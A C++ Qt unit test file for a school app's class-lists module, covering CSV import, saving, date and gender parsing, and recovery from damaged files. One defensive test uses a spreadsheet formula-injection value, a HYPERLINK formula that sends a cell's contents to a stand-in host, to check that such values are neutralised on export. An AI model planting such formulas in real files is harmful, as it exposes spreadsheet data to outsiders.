#include "core/classlists.h"
#include "filebytes.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

using namespace classlists;

namespace {

// Details not given stay empty, and so do the reference file and its date. The destination keeps
// its default, which by itself adds no column to the lists file.
Student student(const QString& given, const QString& family, const QString& gender = QString())
{
    Student s;
    s.details[GivenName] = given;
    s.details[FamilyName] = family;
    s.details[Gender] = gender;
    return s;
}

// The lists file's heading before the destinations and the facts.
const char ListsHeading[] = "list,given name,family name,gender,class,time at school,enrolment "
                            "month/year,leaving month/year,previous school,clubs,sports,final "
                            "year level,reference file,written";

// Turns the fixed-size mapping into the list type used in the data rows, so that QCOMPARE can
// compare the two.
QList<int> asList(const Mapping& mapping)
{
    return QList<int>(mapping.begin(), mapping.end());
}

} // namespace

// There is no init() and no member: each test builds its own lists and, where it needs one, its
// own temporary folder, so the tests do not depend on their order.
class TestClassLists : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void genders_data();
    void genders();
    void daysBecomeMonthAndYear_data();
    void daysBecomeMonthAndYear();
    void columnsAreGuessedFromCommonHeaders_data();
    void columnsAreGuessedFromCommonHeaders();
    void rowsBecomeStudents();
    void importsAreRefusedBeyondTheirLimits_data();
    void importsAreRefusedBeyondTheirLimits();
    void aListImportedAgainKeepsItsWrittenReferences();
    void listsAreKeptInTheirFiles();
    void destinationColumnComesWithTheFirstOtherDestination();
    void factColumnsComeWithTheFirstFact();
    void formulasAreWrittenAsText();
    void aDamagedListsFileIsToldAndKeptAside_data();
    void aDamagedListsFileIsToldAndKeptAside();
};

// Case and surrounding blanks make no difference, as " Boy " shows. X is a gender in its own
// right, while an empty result means that the value was not recognised.
void TestClassLists::genders_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("gender");
    for (const char* male : {"M", "m", "Male", "MALE", " Boy "})
        QTest::newRow(male) << QString::fromLatin1(male) << QStringLiteral("M");
    for (const char* female : {"F", "f", "Female", "girl"})
        QTest::newRow(female) << QString::fromLatin1(female) << QStringLiteral("F");
    for (const char* neutral : {"X", "x", "N", " Non-binary ", "nonbinary", "Other"})
        QTest::newRow(neutral) << QString::fromLatin1(neutral) << QStringLiteral("X");
    // The value has to match as a whole: MF is not taken for M by its first letter, and NB is not
    // taken for Non-binary.
    for (const char* other : {"", "Man", "Unknown", "MF", "NB"})
        QTest::newRow(other) << QString::fromLatin1(other) << QString();
}

void TestClassLists::genders()
{
    QFETCH(QString, value);
    QFETCH(QString, gender);
    QCOMPARE(genderOf(value), gender);
}

// A value that can be read as a day becomes month and year in words; anything else comes back
// unchanged, so nothing from the export is lost.
void TestClassLists::daysBecomeMonthAndYear_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("words");
    QTest::newRow("day first") << "01/09/2019"
                               << "September 2019";
    // Both orders would give a real day here; February shows that the day is taken to come first.
    QTest::newRow("day first, short") << "1/2/2020"
                                      << "February 2020";
    QTest::newRow("day first, dots") << "31.12.2024"
                                     << "December 2024";
    QTest::newRow("day first, hyphens") << "15-07-2021"
                                        << "July 2021";
    // A time after the day is dropped, whether a blank or a T separates them.
    QTest::newRow("with a time") << "01/09/2019 00:00:00"
                                 << "September 2019";
    QTest::newRow("year first") << "2019-09-01"
                                << "September 2019";
    QTest::newRow("year first, time") << "2023-01-05T08:30:00"
                                      << "January 2023";
    // The pattern fits, but February has no 31st, so the value is kept as written.
    QTest::newRow("no such day") << "31/02/2019"
                                 << "31/02/2019";
    // Read day first, this is the 9th of a 13th month. It is not tried the other way round, since
    // a column would then be read by two rules: 09/12 as December and 09/13 as September.
    QTest::newRow("month first is no day") << "09/13/2019"
                                           << "09/13/2019";
    QTest::newRow("words already") << "September 2019"
                                   << "September 2019";
    QTest::newRow("empty") << ""
                           << "";
}

void TestClassLists::daysBecomeMonthAndYear()
{
    QFETCH(QString, value);
    QFETCH(QString, words);
    QCOMPARE(monthAndYear(value), words);
}

void TestClassLists::columnsAreGuessedFromCommonHeaders_data()
{
    QTest::addColumn<QStringList>("header");
    QTest::addColumn<QStringList>("remembered"); // detail index, header name, ...
    QTest::addColumn<QList<int>>("mapping");     // the details not given are not imported

    QTest::newRow("school information system")
        << QStringList{"Legal Surname", "Forename",       "Gender",
                       "Reg Group",     "Admission Date", "Year Group"}
        << QStringList() << QList<int>{1, 0, 2, 3, -1, 4, -1, -1, -1, -1, 5};
    QTest::newRow("spreadsheet") << QStringList{"first_name", "LAST NAME",       "sex",
                                                "Form",       "Leaving date",    "Clubs",
                                                "Sport",      "Previous school", "Time at school"}
                                 << QStringList() << QList<int>{0, 1, 2, 3, 8, -1, 4, 7, 5, 6, -1};
    // The names a student goes by before the legal ones.
    QTest::newRow("the likeliest header wins, no column twice")
        << QStringList{"Preferred Forename",
                       "Legal Surname",
                       "Forename",
                       "Surname",
                       "Class",
                       "Form"}
        << QStringList() << QList<int>{0, 3, -1, 5, -1, -1, -1, -1, -1, -1, -1};
    QTest::newRow("preferred before legal")
        << QStringList{"Legal Forename", "Legal Surname", "Preferred Surname", "Known As"}
        << QStringList() << QList<int>{3, 2, -1, -1, -1, -1, -1, -1, -1, -1, -1};
    QTest::newRow("a chosen name")
        << QStringList{"Forename", "Chosen Name", "Surname"} << QStringList()
        << QList<int>{1, 2, -1, -1, -1, -1, -1, -1, -1, -1, -1};
    QTest::newRow("remembered column first")
        << QStringList{"Forename", "Preferred Forename", "Surname", "Tutor"}
        << QStringList{"0", "preferred forename", "3", "Tutor", "9", "not there"}
        << QList<int>{1, 2, -1, 3, -1, -1, -1, -1, -1, -1, -1};
    QTest::newRow("no names") << QStringList{"Pupil", "House"} << QStringList()
                              << QList<int>{-1, -1, -1, -1, -1, -1, -1, -1, -1, -1, -1};
}

void TestClassLists::columnsAreGuessedFromCommonHeaders()
{
    QFETCH(QStringList, header);
    QFETCH(QStringList, remembered);
    QFETCH(QList<int>, mapping);
    Columns columns;
    // The list holds pairs of index and name; the condition keeps the second half of a pair in
    // range.
    for (qsizetype i = 0; i + 1 < remembered.size(); i += 2)
        columns[remembered[i].toInt()] = remembered[i + 1];
    // The data rows stop at the eleventh detail, so the facts after it are filled in as not
    // imported.
    mapping.resize(DetailCount, -1);
    const Mapping guessed = guessMapping(header, columns);
    QCOMPARE(asList(guessed), mapping);
    // columnsOf() turns the mapping back into header names, the form in which a choice is
    // remembered. For a detail at -1, header.value() is out of range and gives an empty string,
    // which is what such a detail should hold.
    const Columns taken = columnsOf(header, guessed);
    for (int d = 0; d < DetailCount; ++d)
        QCOMPARE(taken[d], header.value(mapping[d]));
}

void TestClassLists::rowsBecomeStudents()
{
    csvtable::Table table;
    table.rows = {{1, {"Surname", "Forename", "Sex", "Admission", "Leaving", "Attendance %"}},
                  {2, {" Cole ", "Ann", "Girl", "01/09/2019", "2025-07-18", " 96.5 "}},
                  {3, {"Day", "", "M", "", "", ""}},
                  {4, {"", "", "", "", "", ""}},
                  {6, {"Eve", "Cy", "U", "", "", "about 90%"}},
                  {7, {"", "Dee", "F", "", "", ""}},
                  {8, {"Fox", "Eli", "U", "", "", ""}},
                  {9, {"Gray", "Flo", "NB", "", "", ""}},
                  // Rows pasted from a file with its byte-order mark.
                  {10, {"\uFEFFHill", "Bo\uFEFFb", "M", "", "", ""}}};
    Mapping mapping;
    mapping.fill(-1);
    mapping[FamilyName] = 0;
    mapping[GivenName] = 1;
    mapping[Gender] = 2;
    mapping[EnrolmentDate] = 3;
    mapping[LeavingDate] = 4;
    mapping[Attendance] = 5;
    const Import import = importRows(table, 1, mapping, {{"U", "M"}});

    QCOMPARE(import.skippedLines, (QList<int>{3, 7}));
    QCOMPARE(import.otherGenders, (QStringList{"U", "NB"}));
    QStringList seen;
    for (const Student& s : import.students)
        seen.append(s.name().full() + u'/' + s.details[Gender]);
    QCOMPARE(seen, (QStringList{"Ann Cole/F", "Cy Eve/M", "Eli Fox/M", "Flo Gray/", "Bob Hill/M"}));
    QCOMPARE(import.students[0].details[EnrolmentDate], QStringLiteral("September 2019"));
    QCOMPARE(import.students[0].details[LeavingDate], QStringLiteral("July 2025"));
    QCOMPARE(import.students[0].facts()[3], QStringLiteral("96.5%"));
    QCOMPARE(import.students[1].details[Attendance], QStringLiteral("about 90%"));
    QVERIFY(import.students[0].referenceFile.isEmpty());
}

// An empty text under refused means that the import is accepted. The rows sit right on both sides
// of each limit, then far beyond it.
void TestClassLists::importsAreRefusedBeyondTheirLimits_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<int>("firstRow"); // 1 below a header
    QTest::addColumn<QString>("refused");
    // The number makes each family name different, so no two students are the same.
    const auto students = [](int count) {
        QByteArray bytes;
        for (int i = 0; i < count; ++i)
            bytes += "Ann,Cole" + QByteArray::number(i) + "\r\n";
        return bytes;
    };
    const QByteArray header("Forename,Surname\r\n");
    const QString tooMany = QStringLiteral(
        "there are more than 10,000 rows of students; a class list holds 10,000 at most");
    // The header is not a student, so 10,000 students may take 10,001 rows here, while the same
    // number of rows without a header is one too many.
    QTest::newRow("10,000 students") << header + students(10000) << 1 << QString();
    QTest::newRow("10,001 students") << header + students(10001) << 1 << tooMany;
    QTest::newRow("10,000 rows without a header") << students(10000) << 0 << QString();
    QTest::newRow("10,001 rows without a header") << students(10001) << 0 << tooMany;
    QTest::newRow("a million students") << header + students(1000000) << 1 << tooMany;

    const QString tooLong = QStringLiteral("line %1 holds a value of more than 1,000 characters");
    QTest::newRow("1,000 characters") << header + "Ann," + QByteArray(1000, 'x') << 1 << QString();
    // ł takes two bytes in UTF-8, so this value has 2,000 bytes and still passes: the limit counts
    // characters.
    QTest::newRow("1,000 characters of two bytes")
        << header + "Ann," + QString(1000, u'ł').toUtf8() << 1 << QString();
    QTest::newRow("1,001 characters")
        << header + "Ann,Cole\r\nBob," + QByteArray(1001, 'x') << 1 << tooLong.arg(3);
    // The line break lies inside the quotes and belongs to the value, so both halves count as one.
    // The message names the line on which the value begins.
    QTest::newRow("ten million characters over lines, quoted")
        << header + "\"" + QByteArray(5000000, 'x') + "\r\n" + QByteArray(5000000, 'x') +
               "\",Cole\r\n"
        << 1 << tooLong.arg(2);
    // No comma or line break ends this value, so the limit has to apply without a separator to
    // close it.
    QTest::newRow("ten million characters, never ended")
        << header + "Ann," + QByteArray(10000000, 'x') << 1 << tooLong.arg(2);
}

void TestClassLists::importsAreRefusedBeyondTheirLimits()
{
    QFETCH(QByteArray, bytes);
    QFETCH(int, firstRow);
    QFETCH(QString, refused);
    // Of the million students no more than 10,002 rows may be kept: a header, the 10,000 allowed
    // and the one that proves there are too many.
    const csvtable::Table table = readExport(bytes);
    // A value that is too long shows up in table.error. The number of students depends on whether
    // the first row is a header, which is known from firstRow, so tooManyStudents() judges it
    // afterwards.
    QCOMPARE(table.ok() ? tooManyStudents(table, firstRow) : table.error, refused);
    // What is too much is read no further than it takes to tell.
    QVERIFY(table.rows.size() <= MostStudents + 2);
}

void TestClassLists::aListImportedAgainKeepsItsWrittenReferences()
{
    Lists lists;
    Student ann = student("Ann", "Cole", "F");
    ann.referenceFile = QStringLiteral("/refs/rfconn.doc");
    ann.written = QDate(2026, 3, 2);
    lists.lists = {{"10A", {student("Zed", "Young")}}, {"10B", {ann, student("Bob", "Day")}}};
    lists.chosen = QStringLiteral("10A");

    // A list of the same name is replaced. Ann is found again despite the different case; she
    // takes the new spelling and keeps her file and date. Bob is not in the new import and goes,
    // while Cy is new and has no reference yet.
    lists.replace({"10B", {student("ANN", "cole", "F"), student("Cy", "Eve")}});
    // The imported list also becomes the chosen one, in place of 10A, which itself is kept.
    QCOMPARE(lists.chosen, QStringLiteral("10B"));
    QCOMPARE(lists.lists.size(), 2);
    const ClassList* b = lists.current();
    QVERIFY(b);
    QCOMPARE(b->students.size(), 2);
    QCOMPARE(b->students[0].details[GivenName], QStringLiteral("ANN"));
    QCOMPARE(b->students[0].referenceFile, ann.referenceFile);
    QCOMPARE(b->students[0].written, ann.written);
    QVERIFY(b->students[1].referenceFile.isEmpty());

    // A name not used before adds a list at the end, and that list is chosen too.
    lists.replace({"10C", {student("Di", "Fox")}});
    QCOMPARE(lists.lists.size(), 3);
    QCOMPARE(lists.lists.last().name, QStringLiteral("10C"));
    QCOMPARE(lists.current()->students[0].name().full(), QStringLiteral("Di Fox"));
}

void TestClassLists::listsAreKeptInTheirFiles()
{
    QTemporaryDir dir;
    const QString folder = dir.path() + u'/';
    Lists lists;
    Student ann = student(QString::fromUtf8("Zoë"), "Cole, Jr", "F");
    ann.details[Class] = QStringLiteral("10B");
    ann.details[Clubs] = QStringLiteral("chess \"A\"\r\nchoir");
    ann.referenceFile = QStringLiteral("/refs/rfcoë.doc");
    ann.written = QDate(2026, 3, 7);
    lists.lists = {{"10B", {ann, student("Bob", "Day")}}, {"11C", {student("Cy", "Eve", "M")}}};
    lists.chosen = QStringLiteral("11C");
    lists.columns[GivenName] = QStringLiteral("Forename");
    lists.columns[Class] = QStringLiteral("Reg Group");
    QCOMPARE(write(folder, lists, QString()), QString());

    QCOMPARE(fileBytes(folder + QStringLiteral("classlists.csv")),
             QByteArray("list,given name,family name,gender,class,time at school,enrolment "
                        "month/year,leaving month/year,previous school,clubs,sports,final year "
                        "level,reference file,written\r\n"
                        "10B,Zo\xC3\xAB,\"Cole, Jr\",F,10B,,,,,\"chess \"\"A\"\"\r\nchoir\",,,"
                        "/refs/rfco\xC3\xAB.doc,2026-03-07\r\n"
                        "10B,Bob,Day,,,,,,,,,,,\r\n"
                        "11C,Cy,Eve,M,,,,,,,,,,\r\n"));
    QCOMPARE(fileBytes(folder + QStringLiteral("classlistchoices.csv")),
             QByteArray("setting,value\r\nchosen list,11C\r\ncolumn for given name,Forename\r\n"
                        "column for family name,\r\ncolumn for gender,\r\n"
                        "column for class,Reg Group\r\ncolumn for time at school,\r\n"
                        "column for enrolment month/year,\r\ncolumn for leaving month/year,\r\n"
                        "column for previous school,\r\ncolumn for clubs,\r\n"
                        "column for sports,\r\ncolumn for final year level,\r\n"
                        "column for course or post applied for,\r\n"
                        "\"column for university, college or employer\",\r\n"
                        "column for subjects and grades,\r\ncolumn for attendance,\r\n"
                        "column for achievements and awards,\r\ncolumn for work experience,\r\n"));

    QStringList messages;
    const Lists back = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(back.chosen, lists.chosen);
    QCOMPARE(back.columns, lists.columns);
    QCOMPARE(back.lists.size(), 2);
    for (int l = 0; l < 2; ++l) {
        QCOMPARE(back.lists[l].name, lists.lists[l].name);
        QCOMPARE(back.lists[l].students.size(), lists.lists[l].students.size());
        for (qsizetype s = 0; s < back.lists[l].students.size(); ++s) {
            const Student& a = back.lists[l].students[s];
            const Student& b = lists.lists[l].students[s];
            QCOMPARE(a.details, b.details);
            QCOMPARE(a.referenceFile, b.referenceFile);
            QCOMPARE(a.written, b.written);
        }
    }

    // No class has defaults yet: no file for them.
    QVERIFY(!QFile::exists(folder + QStringLiteral("classdefaults.csv")));
    lists.defaults.insert(QStringLiteral("10B"),
                          {QStringLiteral("July 2027"), QStringLiteral("two years"),
                           destination::Ucas, QStringLiteral("J. M. Brown"),
                           QStringLiteral("Head of Sixth Form, Year 13")});
    lists.defaults.insert(QStringLiteral("11C"), {QString(), QString(), std::nullopt,
                                                  QStringLiteral("Mr Dale"), QString()});
    QCOMPARE(write(folder, lists, QString()), QString());
    QCOMPARE(fileBytes(folder + QStringLiteral("classdefaults.csv")),
             QByteArray("list,leaving month/year,time at school,destination,writer's name,"
                        "writer's position\r\n10B,July 2027,two years,UCAS,J. M. Brown,"
                        "\"Head of Sixth Form, Year 13\"\r\n11C,,,,Mr Dale,\r\n"));
    QCOMPARE(read(folder, &messages).defaults, lists.defaults);

    QStringList none;
    QVERIFY(read(dir.path() + QStringLiteral("/empty/"), &none).lists.isEmpty());
    QCOMPARE(none, QStringList());
}

// A spreadsheet that opens the class lists runs none of the values as a formula; each reads
// back as it was imported.
void TestClassLists::formulasAreWrittenAsText()
{
    QTemporaryDir dir;
    const QString folder = dir.path() + u'/';
    Lists lists;
    // A leading =, +, @ or tab gets an apostrophe in front, and reading takes it off again.
    Student s = student("=HYPERLINK(\"http://x.example/?\"&B2,\"click\")", "+Cole", "F");
    // This value has an apostrophe of its own. It is written with a second one, so that taking one
    // off on reading gives back '-chess and not -chess.
    s.details[Clubs] = QStringLiteral("'-chess");
    lists.lists = {{"@10B", {s}}};
    lists.chosen = QStringLiteral("@10B");
    lists.columns[Sports] = QStringLiteral("\tSports");
    QCOMPARE(write(folder, lists, QString()), QString());
    const QByteArray bytes = fileBytes(folder + QStringLiteral("classlists.csv"));
    // The apostrophe belongs to the value, so it stands inside the quotes where the value is
    // quoted. The list's name is treated like the student's details.
    QVERIFY2(
        bytes.endsWith("\r\n'@10B,\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\","
                       "'+Cole,F,,,,,,''-chess,,,,\r\n"),
        bytes.constData());
    // The choices file holds imported text as well, the list's name and the column headers, so the
    // same rule applies there.
    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
                .contains("\r\nchosen list,'@10B\r\n"));
    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
                .contains("\r\ncolumn for sports,'\tSports\r\n"));

    QStringList messages;
    const Lists back = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(back.chosen, lists.chosen);
    QCOMPARE(back.columns, lists.columns);
    QCOMPARE(back.lists.size(), 1);
    QCOMPARE(back.lists[0].name, lists.lists[0].name);
    QCOMPARE(back.lists[0].students.size(), 1);
    QCOMPARE(back.lists[0].students[0].details, s.details);
}

// Each row is damaged in another way, and the message has to say which way and, where a line is at
// fault, on which line.
void TestClassLists::aDamagedListsFileIsToldAndKeptAside_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("damage");
    const QByteArray heading = ListsHeading + QByteArray("\r\n");
    QTest::newRow("broken quoting") << heading + "10B,\"Ann\r\n"
                                    << "the quoted value that begins on line 2 is never closed";
    // A shortened heading is not read as a file with fewer details, even though the row below it
    // would fit.
    QTest::newRow("another heading") << QByteArray("list,given name\r\n10B,Ann\r\n")
                                     << "its first line is not the heading of the class lists "
                                        "file";
    QTest::newRow("a row cut short") << heading + "10B,Ann,Cole,,,,,,,,,,,\r\n10B,Bob"
                                     << "line 3 holds 2 values where 14 "
                                        "belong";
}

void TestClassLists::aDamagedListsFileIsToldAndKeptAside()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, damage);
    QTemporaryDir dir;
    const QString folder = dir.path() + u'/';
    const QString path = folder + QStringLiteral("classlists.csv");
    const QString aside = folder + QStringLiteral("classlists-damaged.csv");
    writeBytes(path, bytes);

    QStringList messages;
    // Reading a damaged file also moves it. Its bytes turn up unchanged under the other name and
    // the usual name is free again, so a later write() does not destroy the only copy.
    Lists lists = read(folder, &messages);
    QVERIFY(lists.lists.isEmpty());
    QCOMPARE(messages, QStringList{QStringLiteral("The class lists file \"%1\" is damaged: %2. It "
                                                  "has been kept as \"%3\"; the class lists start "
                                                  "empty.")
                                       .arg(QDir::toNativeSeparators(path), damage,
                                            QDir::toNativeSeparators(aside))});
    QCOMPARE(fileBytes(aside), bytes);
    QVERIFY(!QFile::exists(path));

    // One that turns up damaged after the lists were read is not written over either.
    lists.replace({"10B", {student("Ann", "Cole")}});
    // write() looks at the file already there before replacing it and gives up if that file cannot
    // be read. The remark passed to it closes the message.
    writeBytes(path, bytes);
    QCOMPARE(write(folder, lists, QStringLiteral("Nothing is lost.")),
             QStringLiteral("The class lists file \"%1\" could not be saved: what the file there "
                            "holds could not be read, so it is left as it is. Nothing is lost.")
                 .arg(QDir::toNativeSeparators(path)));
    QCOMPARE(fileBytes(path), bytes);
    // With the damaged file gone, the same lists can be written, and the copy set aside earlier
    // keeps its bytes.
    QVERIFY(QFile::remove(path));
    QCOMPARE(write(folder, lists, QString()), QString());
    QCOMPARE(fileBytes(aside), bytes);
}

void TestClassLists::destinationColumnComesWithTheFirstOtherDestination()
{
    QTemporaryDir dir;
    const QString folder = dir.path() + u'/';
    const QString file = folder + QStringLiteral("classlists.csv");
    const QByteArray heading(ListsHeading);
    // A file with the 14 basic columns and no destination is a valid one; its students get the
    // default.
    writeBytes(file, heading + "\r\n10B,Ann,Cole,F,,,,,,,,,/refs/rfco.doc,2026-03-07\r\n"
                               "10B,Bob,Day,,,,,,,,,,,\r\n");
    QStringList messages;
    Lists lists = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(lists.lists[0].students[0].destination, destination::AsTheBankWritesIt);

    lists.lists[0].students[1].destination = destination::Ucas;
    QCOMPARE(write(folder, lists, QString()), QString());
    // The column belongs to the whole file, so Bob's UCAS gives Ann's row a value too. Hers is the
    // default, written out in words and not left empty.
    QCOMPARE(fileBytes(file),
             heading + ",destination\r\n10B,Ann,Cole,F,,,,,,,,,/refs/rfco.doc,2026-03-07,as the "
                       "bank writes it\r\n10B,Bob,Day,,,,,,,,,,,,UCAS\r\n");
    // messages still holds whatever the first read added, so the empty list below speaks for both
    // reads.
    const Lists back = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(back.lists[0].students[0].destination, destination::AsTheBankWritesIt);
    QCOMPARE(back.lists[0].students[1].destination, destination::Ucas);
}

void TestClassLists::factColumnsComeWithTheFirstFact()
{
    QTemporaryDir dir;
    const QString folder = dir.path() + u'/';
    const QString file = folder + QStringLiteral("classlists.csv");
    const QByteArray heading = ListsHeading + QByteArray(",destination");
    // This file has 15 columns, the basic 14 and the destination. The missing facts are read as
    // empty, without a message.
    writeBytes(file, heading + "\r\n10B,Ann,Cole,F,,,,,,,,,/refs/rfco.doc,2026-03-07,UCAS\r\n");
    QStringList messages;
    Lists lists = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(lists.lists[0].students[0].facts(), studentfacts::Facts());

    // Two facts are filled in, but the six fact columns come together, which makes 14 + 1 + 6 = 21
    // values in a row.
    lists.lists[0].students[0].details[Grades] = QStringLiteral("History A*, English A");
    // Begins with = to show that the apostrophe rule holds for facts too. It has no comma, so it
    // is written without quotes, unlike the grades.
    lists.lists[0].students[0].details[WorkExperience] = QStringLiteral("=a week at a vet's");
    QCOMPARE(write(folder, lists, QString()), QString());
    const QByteArray withFacts =
        heading + ",course or post applied for,\"university, college or employer\",subjects and "
                  "grades,attendance,achievements and awards,work experience\r\n10B,Ann,Cole,F,"
                  ",,,,,,,,/refs/rfco.doc,2026-03-07,UCAS,,,\"History A*, English A\",,,'=a week "
                  "at a vet's\r\n";
    QCOMPARE(fileBytes(file), withFacts);
    const Lists back = read(folder, &messages);
    QCOMPARE(messages, QStringList());
    QCOMPARE(back.lists[0].students[0].details, lists.lists[0].students[0].details);
    QCOMPARE(back.lists[0].students[0].destination, destination::Ucas);
}

// Nothing here opens a window, so a core application is enough and the test runs without a
// display.
QTEST_GUILESS_MAIN(TestClassLists)
#include "tst_classlists.moc"
